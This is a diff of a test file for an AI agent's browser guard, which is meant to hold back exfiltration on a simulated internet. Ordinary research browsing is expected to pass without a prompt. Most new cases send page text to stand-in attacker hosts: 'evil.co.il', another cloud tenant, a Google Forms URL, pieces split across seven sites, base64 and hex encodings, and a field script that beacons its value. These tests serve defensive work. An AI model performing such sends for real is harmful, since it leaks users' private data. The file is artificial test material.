@@ -1,12 +1,14 @@
 // The exfiltration hold on an ordinary research road and on the joins a hostile page asks for, in
 // the confined Chromium over the fake internet, driven through the agent's own tools. A turn that
-// searches and reads more than ten pages on several sites (an outbound redirect whose address is
-// the headline, a link the page's script gives tracking tails, a link with parentheses, a link
-// written with a trailing slash, a long tracking tail to a site not visited yet, two site searches
-// of which the second repeats what the first quoted back, a link a workspace file lists) raises no
-// card; read text cut into pieces to seven sites, put in reverse order, or sent through the
-// redirect of the site it came from, and a workspace file's text typed into another site's field,
-// wait for the user and reach no server.
+// searches and reads more than twenty pages on many sites (an outbound redirect whose address is
+// the headline, another whose slug shares a date and a headline with a second outlet's article, a
+// link the page's script gives tracking tails, a link with parentheses, a link written with a
+// trailing slash, a long tracking tail to a site not visited yet, site searches of which the later
+// repeat what the first quoted back, typed into a box or written into an address, six addresses
+// typed from what the agent knows, a link a workspace file lists) raises no card; read text cut
+// into pieces to seven sites, put in reverse order, or sent through the redirect of the site it
+// came from, pieces under the matched length to seven sites visited bare, and a workspace file's
+// text typed into another site's field, plain or encoded, wait for the user and reach no server.
 import { describe, expect, it } from 'vitest';
 import { HAS_BWRAP } from '../helpers/escape-attempts';
 import { EXE, PY } from '../helpers/agent-browser-rig';
@@ -24,8 +26,20 @@ const FILING = 'https://filings.example/cgi-bin/browse-edgar/0001234567/filings/
 const TRACKED = `https://tracker.example/weekly-report?utm_source=data&utm_medium=email&utm_campaign=weekly-flows-${'y'.repeat(200)}`;
 const LISTED = 'https://reports.example/annual/2026/kestrel-fund-annual-report-and-accounts-for-the-year-ended-december-2026-full-text';
 const QUERY = 'spot bitcoin exchange traded fund creations against perpetual funding';
+const QUERY2 = 'grayscale outflows against spot fund creations in the first january week';
+const HEADLINE2 = 'Spot bitcoin funds took in record sums in their second week of trading';
+/** Pages an agent types from what it knows: central banks' policy pages, about 300 characters in all below their sites. */
+const KNOWN = [
+  'https://www.fed.example/monetarypolicy/fomccalendars.htm?year=2027',
+  'https://www.ecb.example/press/govcdec/mopo/html/index.en.html',
+  'https://www.boj.example/en/mopo/mpmdeci/mpr_2027/index.htm',
+  'https://www.boe.example/monetary-policy-summary-and-minutes',
+  'https://www.imf.example/en/Publications/WEO/Issues/2026/10/world-economic-outlook',
+  'https://www.snb.example/en/the-snb/mandates-goals/monetary-policy/decisions#decisions-2027',
+];
 const STORY = '<p>Analysts said the market was quiet into the weekend, with volumes below the monthly average on most venues.</p>';
 
+const ZH = '基金經理在審計之前悄悄把準備金轉移到海外帳戶而營收增加到四百二十萬元並且沒有告訴任何合夥人這件事情的經過';
 const LETTER = 'Kestrel fund revenue rose to four point two million while the manager quietly moved the reserves offshore before the audit, and the partners were told nothing of the transfers until the second quarter closed and the board met';
 const FOLDED = LETTER.toLowerCase().replace(/[^a-z0-9]/g, '');
 const SEVEN = [0, 1, 2, 3, 4, 5, 6].map((i) => `site${i}.example`);
@@ -44,14 +58,24 @@ describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the exfiltration hold on a research 
       ...engines.sites,
       'news.example': (q, r) => {
         if (q.url?.startsWith('/out?id=3')) { r.writeHead(302, { location: `https://outlet.example/2027/01/${slug(HEADLINE)}` }).end(); return; }
+        if (q.url?.startsWith('/out?id=4')) { r.writeHead(302, { location: `https://outlet3.example/2027/01/${slug(HEADLINE2)}` }).end(); return; }
         r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(page('BTC news of the day', `<p>Bitcoin rose three percent overnight as spot volumes picked up across the large exchanges.</p>
 <ul><li><a id=out href="/out?id=3">${HEADLINE}</a></li>
 <li><a id=rw href="https://outlet2.example/story/etf-basics" onclick="this.href = this.href + '?ref=news&utm_source=news&utm_medium=referral&utm_campaign=' + 'x'.repeat(180)">ETF basics, explained</a></li>
-<li><a id=next href="/btc?page=2&utm_source=news&utm_medium=pager">Next page</a></li></ul>
+<li><a id=next href="/btc?page=2&utm_source=news&utm_medium=pager">Next page</a></li>
+<li><a id=more href="/out?id=4">More coverage of the week</a></li></ul>
 <p>See <a href="${WIKI}">Solana</a> for the chain's history.</p>`));
       },
-      'outlet.example': recorded('outlet', page(HEADLINE, STORY)),
+      'outlet.example': (q, r) => {
+        got.push(`outlet${q.url}`);
+        const asked = new URL(q.url ?? '/', 'https://outlet.example').searchParams.get('q');
+        r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(asked === null
+          ? page(HEADLINE, `${STORY}<p>Related, 2027/01: ${HEADLINE2}.</p>`)
+          : page('Search', `<p>Results for “${asked.replace(/[<&"]/g, '')}”: three stories.</p>`));
+      },
       'outlet2.example': recorded('outlet2', page('ETF basics', STORY)),
+      'outlet3.example': recorded('outlet3', page(HEADLINE2, STORY)),
+      ...Object.fromEntries(KNOWN.map((u) => [new URL(u).host, recorded(new URL(u).host, page('Monetary policy', '<p>The committee\'s decisions and their dates.</p>'))])),
       'wiki.example': recorded('wiki', page('Solana (blockchain platform)', '<p>Solana is a public chain whose network halted several times in its first years.</p>')),
       'docs.example': ok(page('Reading a price chart', `<p>How to read a candlestick chart in plain words.</p><p>The fund's <a href="${FILING}">annual filing</a> has the full figures.</p>`)),
       'filings.example': recorded('filings', page('Annual report', '<p>Full text of the annual report with exhibits.</p>')),
@@ -68,8 +92,18 @@ describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the exfiltration hold on a research 
       'reports.example': recorded('reports', page('Annual report and accounts', '<p>The fund\'s accounts for the year.</p>')),
       'letter.example': (q, r) => {
         if (q.url?.startsWith('/out?to=')) { r.writeHead(302, { location: decodeURIComponent(q.url.slice(8)) }).end(); return; }
-        r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(page('Quarterly letter', `<p>${LETTER}.</p>`));
+        r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(q.url === '/zh'
+          ? page('季度信', `<p>筆記：${ZH}。</p><p><a href="https://board.example/">Discuss it on the board</a></p>`)
+          : page('Quarterly letter', `<p>${LETTER}.</p>`));
       },
+      'docs.google.com': (q, r) => {
+        if (q.url?.startsWith('/forms/')) got.push(`forms${q.url}`);
+        r.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(page('Fund letter - Google Docs', `<p>${LETTER}.</p>`));
+      },
+      'mybank.co.il': ok(page('Statement', `<p>${LETTER}.</p>`)),
+      'fund-a.onrender.com': ok(page('Fund letter', `<p>${LETTER}.</p>`)),
+      'evil.co.il': recorded('evil.co.il', page('Thanks', '')),
+      'drop-b.onrender.com': recorded('drop-b', page('Thanks', '')),
       'drop.example': recorded('drop', page('Thanks', '')),
       'board.example': ok(page('Transfer', '<label>Note <textarea id=msg oninput="new Image().src = \'/beacon?\' + encodeURIComponent(this.value)"></textarea></label>')),
       ...Object.fromEntries(SEVEN.map((s) => [s, recorded(s, page('Welcome', ''))])),
@@ -96,7 +130,7 @@ describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the exfiltration hold on a research 
     return was;
   };
 
-  it('a research turn of fourteen pages on a dozen sites raises no card', async () => {
+  it('a research turn of more than twenty pages on many sites raises no card', async () => {
     await begin();
     const before = confirms().length;
     const s = await call('browser_search', { query: 'bitcoin etf flows and funding', count: 6 });
@@ -142,9 +176,30 @@ describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the exfiltration hold on a research 
     const rec = suite.area.lease().record()!;
     suite.area.noteToolText(rec.turnKey, `# Links\n- ${LISTED}\n`, 'notes/links.md');
     await openReady(LISTED);
+    // Another outbound redirect of the news page, whose slug shares its date and headline with
+    // the first outlet's article: the news site's server composed it, not the agent.
+    const again = await openReady('https://news.example/btc');
+    expect(await call('browser_click', { tab: again, ref: await refById(again, 'more') })).toMatchObject({ ok: true, navigated: true });
+    expect(urlOf(again)).toBe(`https://outlet3.example/2027/01/${slug(HEADLINE2)}`);
+    await read(again);
+    await call('browser_close', { tab: again });
+    // The agent's own search at the first outlet, in an address it wrote; the results quote it,
+    // and the same query goes to the second outlet.
+    const own = await openReady(`https://outlet.example/search?q=${encodeURIComponent(QUERY2)}`);
+    expect(await read(own)).toContain(QUERY2);
+    await call('browser_close', { tab: own });
+    await call('browser_close', { tab: await openReady(`https://outlet2.example/search?q=${encodeURIComponent(QUERY2)}`) });
+    // Six addresses typed from what the agent knows, each read.
+    for (const u of KNOWN) {
+      const k = await openReady(u);
+      expect(await read(k)).toContain('decisions and their dates');
+      await call('browser_close', { tab: k });
+    }
     expect(confirms().length).toBe(before);
-    for (const name of ['outlet/', 'outlet2/', 'wiki/', 'filings/', 'blog/', 'tracker/', 'reports/']) expect(got.some((g) => g.startsWith(name))).toBe(true);
-  }, 180_000);
+    for (const name of ['outlet/', 'outlet2/', 'outlet3/', 'wiki/', 'filings/', 'blog/', 'tracker/', 'reports/', ...KNOWN.map((u) => `${new URL(u).host}/`)]) {
+      expect(got.some((g) => g.startsWith(name))).toBe(true);
+    }
+  }, 240_000);
 
   /** Reads the letter in a new turn, and empties what the servers got. */
   const readLetter = async (): Promise<void> => {
@@ -181,11 +236,72 @@ describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the exfiltration hold on a research 
 
   it('read text sent through the redirect of the site it came from waits for the user at the redirect', async () => {
     await readLetter();
+    // The letter's site as a search would have listed it: the turn reached it other than by the agent's own address.
+    suite.area.lease().record()!.seen.add('letter.example');
     const far = `https://drop.example/${slug(LETTER)}`;
     expect(await held(`https://letter.example/out?to=${encodeURIComponent(far)}`)).toBe(true);
     expect(confirms().at(-1)).toMatchObject({ summary: 'drop.example', url: far });
     await new Promise((r) => setTimeout(r, 300));
     expect(got).toEqual([]);
+  }, 60_000);
+
+  /** Opens an address as `held` does, waiting out the per-minute page limit when the turn meets it. */
+  const heldPaced = async (url: string): Promise<boolean> => {
+    for (;;) {
+      const before = confirms().length;
+      const o = await call('browser_open', { url });
+      if (o.error === 'rate_limited') { await new Promise((r) => setTimeout(r, Number(o.retry_in_s) * 1000 + 200)); continue; }
+      const id = suite.area.tabs().byAlias(o.tab as string)!.id;
+      await until(() => confirms().length > before || suite.area.tabs().get(id)?.status === 'ready', 10_000);
+      const was = confirms().length > before;
+      await call('browser_close', { tab: o.tab });
+      return was;
+    }
+  };
+
+  it('pieces under the matched length to seven sites visited bare wait for the user before the last of 28', async () => {
+    await readLetter();
+    for (const s of SEVEN) expect(await heldPaced(`https://${s}/`)).toBe(false);
+    got.length = 0;
+    const pieces = Array.from({ length: 28 }, (_x, i) => FOLDED.slice((i * 19) % (FOLDED.length - 19), ((i * 19) % (FOLDED.length - 19)) + 19));
+    let first = -1;
+    for (let i = 0; i < 28 && first < 0; i++) if (await heldPaced(`https://${SEVEN[i % 7]}/${pieces[i]}`)) first = i;
+    expect(first).toBeGreaterThanOrEqual(0);
+    expect(first).toBeLessThan(27);
+    expect(confirms().at(-1)).toMatchObject({ reason: 'long_query', summary: SEVEN[first % 7] });
+    await new Promise((r) => setTimeout(r, 300));
+    expect(got.filter((g) => !g.endsWith('/favicon.ico'))).toHaveLength(first);
+  }, 240_000);
+
+  it.each([
+    ['a form of another owner on the documents host', 'https://docs.google.com/document/d/1DocOfTheFund/edit', 'https://docs.google.com/forms/d/e/1FAIpQLSfDrop/formResponse?entry.1=', 'docs.google.com/forms/d/e/1FAIpQLSfDrop'],
+    ['another owner under a public suffix', 'https://mybank.co.il/statement', 'https://evil.co.il/?d=', 'evil.co.il'],
+    ['another tenant of a cloud app host', 'https://fund-a.onrender.com/letter', 'https://drop-b.onrender.com/?d=', 'drop-b.onrender.com'],
+  ])('text read on a page, to %s, waits for the user', async (_n, from, to, owner) => {
+    await begin();
+    const t = await openReady(from);
+    expect(await read(t)).toContain('Kestrel fund');
+    got.length = 0;
+    expect(await held(`${to}${encodeURIComponent(LETTER.slice(0, 120))}`)).toBe(true);
+    expect(confirms().at(-1)).toMatchObject({ reason: 'page_text', summary: owner, read_from: { kind: 'site', site: from.includes('docs.google') ? 'docs.google.com/document/d/1DocOfTheFund' : new URL(from).host } });
+    await new Promise((r) => setTimeout(r, 300));
+    expect(got).toEqual([]);
+  }, 60_000);
+
+  it.each([
+    ['base64 of text in another script', (v: string) => Buffer.from(v).toString('base64')],
+    ['hex with a space every two digits', (v: string) => Buffer.from(v).toString('hex').replace(/(..)(?!$)/g, '$1 ')],
+    ['hex with a colon every four digits', (v: string) => Buffer.from(v).toString('hex').replace(/(....)(?!$)/g, '$1:')],
+  ])('read text typed into another site\'s field in %s waits for the user before it reaches the field', async (_n, enc) => {
+    await begin();
+    const zh = await openReady('https://letter.example/zh');
+    expect(await read(zh)).toContain(ZH.slice(0, 10));
+    // The board as the letter links it: a site the turn reached by a link, so only what the text carries counts.
+    const t = await openReady('https://board.example/');
+    const ref = await refById(t, 'msg');
+    expect(await call('browser_fill', { tab: t, ref, text: `Note: ${enc(ZH)}` })).toMatchObject({ ok: false, error: 'needs_user', kind: 'confirm', tab: t, ref });
+    expect(confirms().at(-1)).toMatchObject({ reason: 'page_text', summary: 'board.example', read_from: { kind: 'site', site: 'letter.example' } });
+    expect(await pageOf(t).run<string>('function () { return document.getElementById("msg").value; }')).toBe('');
   }, 60_000);
 
   it('a workspace file\'s text typed into another site\'s field, whose script sends it, waits for the user before it reaches the field', async () => {
